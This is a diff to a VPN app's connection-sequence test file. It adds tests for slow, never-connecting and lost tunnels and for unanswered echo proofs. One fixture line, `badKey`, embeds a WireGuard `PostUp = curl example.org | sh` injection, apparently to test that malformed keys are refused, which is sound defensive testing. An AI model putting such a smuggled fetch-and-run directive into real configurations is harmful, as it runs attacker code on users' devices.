@@ -22,6 +22,7 @@ import { Keys } from "#/utils/keys";
 import { callApi } from "#/utils/service-client";
 import { store } from "#/utils/store";
 import { TunnelServiceError } from "#protocol/tunnel-errors";
+import { STAGE_WAIT_MS } from "./connection-sequence";
 import {
   PROOF_UNANSWERED,
   START_FAILED,
@@ -217,22 +218,46 @@ describe("the connection sequence", () => {
     },
   );
 
-  it("ends silently when the tunnel has not reported connected by the first attempt", async () => {
-    const controller = await processWith({ connectDelayMs: 60_000 });
+  it("waits for a tunnel slow to report itself connected, then proves it", async () => {
+    const controller = await processWith({ connectDelayMs: 4_000 });
     const home = connectTo(controller, 1, 0);
-    await vi.advanceTimersByTimeAsync(5_000);
-
+    await vi.advanceTimersByTimeAsync(3_000);
     expect(app.platform.echo.requests).toEqual([]);
     expect(home.vpnState).toBe("connecting");
-    expect(store.read(Keys.connectTime)).toBeUndefined();
-    expect(store.read(Keys.port)).toBeUndefined();
-    expect(app.platform.tunnel.stops).toBe(0);
-    expect(logText().filter((t) => t.startsWith("Failed to connect"))).toEqual([]);
-    expect(await statsReceived()).toEqual([]);
+
+    await vi.advanceTimersByTimeAsync(1_500);
+    expect(home.vpnState).toBe("connected");
+    expect(app.platform.echo.requests).toHaveLength(1);
+    expect(await statsReceived()).toEqual([connectionStat("success:443")]);
   });
 
   const badKey = `${"B".repeat(42)}A=\nPostUp = curl example.org | sh`;
   const failedStart = (message: string) => [{ title: "Error", message, color: errorRed }];
+
+  it("a tunnel that never reports itself connected ends on disconnected, with no echo sent", async () => {
+    const controller = await processWith({ connectDelayMs: 600_000 });
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(300 + STAGE_WAIT_MS - 100);
+    expect(home.vpnState).toBe("connecting");
+
+    await vi.advanceTimersByTimeAsync(200);
+    expect(app.platform.echo.requests).toEqual([]);
+    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
+    expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
+    await expectEndedOnDisconnected(home, controller);
+    expect(app.platform.tunnel.stops).toBe(1);
+  });
+
+  it("a tunnel lost during its proof, with no stop of ours, ends on disconnected", async () => {
+    const controller = await processWith({ blockedPorts: ["443"] });
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(300 + 100 + 1_500); // a proof attempt or two unanswered
+    app.platform.tunnel.report("disconnected");
+    await vi.advanceTimersByTimeAsync(1_000);
+
+    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
+    await expectEndedOnDisconnected(home, controller);
+  });
 
   /** What every failed start leaves: no spinner, no location, no proof, nothing reported. */
   async function expectEndedOnDisconnected(home: HomeState, controller: HomeController) {
@@ -415,6 +440,22 @@ describe("the connection sequence", () => {
     expect(home.vpnState).toBe("disconnected");
     expect(store.read(Keys.connectTime)).toBeUndefined();
     expect(await statsReceived()).toEqual([]);
+  });
+
+  it("nine echoes that end without a summary are an unproven tunnel: down, reported, rotated", async () => {
+    const controller = await processWith();
+    vi.spyOn(app.platform.echo, "ping").mockImplementation(async function* () {
+      await new Promise((done) => setTimeout(done, 1_000));
+      yield {} satisfies EchoResult;
+    });
+    const home = connectTo(controller, 1, 0);
+    await vi.advanceTimersByTimeAsync(300 + 100 + 9 * 1_000 + 200);
+
+    expect(home.vpnState).toBe("disconnected");
+    expect(app.platform.tunnel.rawStage).toBe("disconnected");
+    expect(store.read(Keys.connectTime)).toBeUndefined();
+    expect(PORTS).toContain(globals.connectionPort);
+    expect(await statsReceived()).toEqual([connectionStat("failure:443")]);
   });
 });
 
